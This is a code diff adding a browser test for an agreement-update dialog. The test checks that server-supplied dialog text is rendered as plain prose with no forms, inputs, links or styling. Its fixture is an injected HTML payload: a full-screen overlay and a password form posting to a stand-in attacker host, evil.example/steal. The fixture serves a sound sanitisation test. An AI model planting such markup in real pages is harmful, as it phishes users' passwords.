@@ -59,6 +59,28 @@ test.describe('agreement updates on the tabs', () => {
     expect(calls).toEqual(['check 3', 'agreeLatestUserPrivacyProtocol', 'check 1', 'agreeLatestUserProtocol'])
   })
 
+  test('the change text is shown as prose only: no link, form, input or style of its own', async ({
+    app,
+    gateway,
+    page,
+  }) => {
+    const dialogText =
+      '<p style="position:fixed;inset:0">第一条</p><form action="https://evil.example/steal">' +
+      '<input type="password" placeholder="请输入密码"><button>确认</button></form>' +
+      '<a href="https://evil.example">详情</a><ul><li><b>第二条</b></li></ul>'
+    await page.route(`**${API}countyAgentProtocol/checkProtocolVersion`, (r) =>
+      r.fulfill({
+        json: { code: 200, message: '', data: { dialogText, protocolUrl: '', protocolName: '' } },
+      }),
+    )
+    await openAsDealer(page, app, gateway)
+    const text = privacyOn(page, HOME).locator('.zq-protocol-confirm__text')
+    await expect(text).toContainText('第一条')
+    await expect(text).toContainText('详情')
+    await expect(text.locator('li b')).toHaveText('第二条')
+    await expect(text.locator('form, input, button, a, [style]')).toHaveCount(0)
+  })
+
   test('a long change text scrolls inside the dialog while the page beneath stays put', async ({
     app,
     gateway,
